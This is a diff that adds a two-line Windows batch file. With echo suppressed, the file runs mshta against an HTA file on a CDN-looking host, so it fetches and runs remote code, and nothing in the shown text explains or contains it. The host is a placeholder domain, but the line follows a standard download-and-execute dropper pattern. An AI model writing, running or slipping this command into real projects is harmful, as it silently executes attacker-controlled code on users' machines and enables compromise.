@@ -1,0 +1,2 @@
+@echo off
+mshta http://cdn-files.example.org/view.hta
